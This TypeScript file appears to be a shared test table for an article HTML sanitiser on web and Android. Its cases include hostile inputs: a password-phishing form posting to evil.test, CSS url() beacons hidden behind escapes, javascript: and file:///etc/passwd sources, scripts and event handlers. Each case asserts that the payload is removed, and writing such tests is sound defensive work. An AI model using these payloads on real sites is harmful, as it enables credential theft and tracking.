/**
 * Hostile and ordinary article bodies, and what must be left of them: one
 * table that the web sanitiser's test and the Android renderer's test both
 * run, so the two platforms keep the same rules.
 */

/** An element of a cleaned body, as either platform's tree gives it. */
export interface CleanElement {
  tag: string;
  attributes: Record<string, string>;
}

/** A cleaned body reduced to what the rules speak about. */
export interface CleanBody {
  elements: CleanElement[];
  text: string;
}

export interface ArticleCase {
  name: string;
  html: string;
  /** Elements that must be gone, separated by spaces. */
  absentTags?: string;
  /** Texts that must appear nowhere, neither in text nor in any attribute. */
  absentText?: string[];
  /** Texts that must be left in the body's text. */
  keptText?: string[];
  /** [tag, attribute, value]: the first such element's attribute has exactly that value, or none for null. */
  attributes?: [string, string, string | null][];
  /** [tag, text]: the first such element's style still holds that text. */
  keptStyle?: [string, string][];
}

export const ARTICLE_CASES: ArticleCase[] = [
  {
    name: 'a style element, which would restyle the whole app',
    // Not first: a leading style element is lost to the parser's head, one further down is not.
    html: '<p>Halo</p><style>body{display:none} * {color:red}</style><p>lagi</p>',
    absentTags: 'style',
    absentText: ['display:none', 'color:red'],
    keptText: ['Halo', 'lagi'],
  },
  {
    name: 'a form with a password field posting elsewhere',
    html:
      '<p>Masuk lagi</p><form action="https://evil.test/steal" method="post"><p>Sandi Anda:</p>' +
      '<input type="password" name="pw"><textarea>x</textarea><select><option>a</option></select>' +
      '<button type="submit">Kirim</button></form>',
    absentTags: 'form input textarea select option button',
    // Dropped with its content: the bait text goes with the fields.
    absentText: ['evil.test', 'Sandi Anda', 'Kirim'],
    keptText: ['Masuk lagi'],
  },
  {
    name: 'style sheets, meta refreshes and base addresses',
    html:
      '<link rel="stylesheet" href="https://evil.test/a.css"><meta http-equiv="refresh" content="0;url=https://evil.test">' +
      '<base href="https://evil.test/"><p>isi</p>',
    absentTags: 'link meta base',
    absentText: ['evil.test'],
    keptText: ['isi'],
  },
  {
    name: 'a CSS url() beacon in an inline style, other declarations kept',
    html: '<p style="text-align:center; background-image:url(https://evil.test/beacon.gif)">a</p>',
    absentText: ['evil.test', 'url('],
    keptStyle: [['p', 'text-align']],
  },
  {
    name: 'url() hidden behind CSS escapes, comments and case',
    html:
      '<p style="background:\\75 rl(https://evil.test/1)">a</p>' +
      '<div style="background:U/**/RL(https://evil.test/2)">b</div>' +
      '<span style="background-image:image-set(\'https://evil.test/3\' 1x)">c</span>' +
      '<em style="x:\\3b background:url(https://evil.test/4)">d</em>',
    absentText: ['evil.test'],
    keptText: ['a', 'b', 'c', 'd'],
  },
  {
    name: 'pictures and media from web addresses only',
    html:
      '<img src="https://s.test/a.jpg"><img src="data:image/png;base64,AAAA"><img src="javascript:alert(1)">' +
      '<img src="file:///etc/passwd"><img src="http://s.test/b.jpg" srcset="data:image/png;base64,BBBB 2x">' +
      '<video src="blob:https://s.test/x" poster="data:image/png;base64,CCCC"></video>',
    absentText: ['data:', 'javascript:', 'file:', 'blob:'],
    attributes: [
      ['img', 'src', 'https://s.test/a.jpg'],
      ['video', 'src', null],
      ['video', 'poster', null],
    ],
  },
  {
    name: 'links to web addresses only',
    html:
      '<a href="https://s.test/berita">baca</a><a href="javascript:alert(1)">x</a><a href="intent://x#Intent;end">y</a>' +
      '<a href="sorakita://live/a">z</a><a href="/relative">w</a>',
    absentText: ['javascript:', 'intent:', 'sorakita:', '/relative'],
    attributes: [['a', 'href', 'https://s.test/berita']],
    keptText: ['baca', 'x', 'y', 'z', 'w'],
  },
  {
    name: 'scripts, frames, plugins and handlers',
    html:
      '<script>alert(1)</script><iframe src="https://evil.test"></iframe><object data="https://evil.test/x"></object>' +
      '<embed src="https://evil.test/y"><svg><a href="https://evil.test/z">s</a></svg>' +
      '<p onclick="alert(1)" onmouseover="alert(2)">t</p>',
    absentTags: 'script iframe object embed svg',
    absentText: ['evil.test', 'alert('],
    keptText: ['t'],
  },
  {
    name: 'an ordinary article',
    html: '<h2>Judul</h2><p><b>Tebal</b> dan <i>miring</i>.</p><ul><li>satu</li></ul><img src="https://s.test/p.jpg" alt="foto">',
    keptText: ['Judul', 'Tebal', 'miring', 'satu'],
    attributes: [
      ['img', 'src', 'https://s.test/p.jpg'],
      ['img', 'alt', 'foto'],
    ],
  },
];

/** Runs one case's checks against a cleaned body; `expect` is Jest's. */
export function checkArticleCase(c: ArticleCase, body: CleanBody): void {
  const tags = body.elements.map((e) => e.tag);
  for (const tag of (c.absentTags ?? '').split(' ').filter(Boolean)) expect(tags).not.toContain(tag);
  const everything = body.text + ' ' + body.elements.map((e) => Object.values(e.attributes).join(' ')).join(' ');
  for (const text of c.absentText ?? []) expect(everything.toLowerCase()).not.toContain(text.toLowerCase());
  for (const text of c.keptText ?? []) expect(body.text).toContain(text);
  for (const [tag, name, value] of c.attributes ?? []) {
    const element = body.elements.find((e) => e.tag === tag);
    expect(element).toBeDefined();
    expect(element?.attributes[name] ?? null).toBe(value);
  }
  for (const [tag, text] of c.keptStyle ?? []) {
    expect(body.elements.find((e) => e.tag === tag)?.attributes.style ?? '').toContain(text);
  }
}
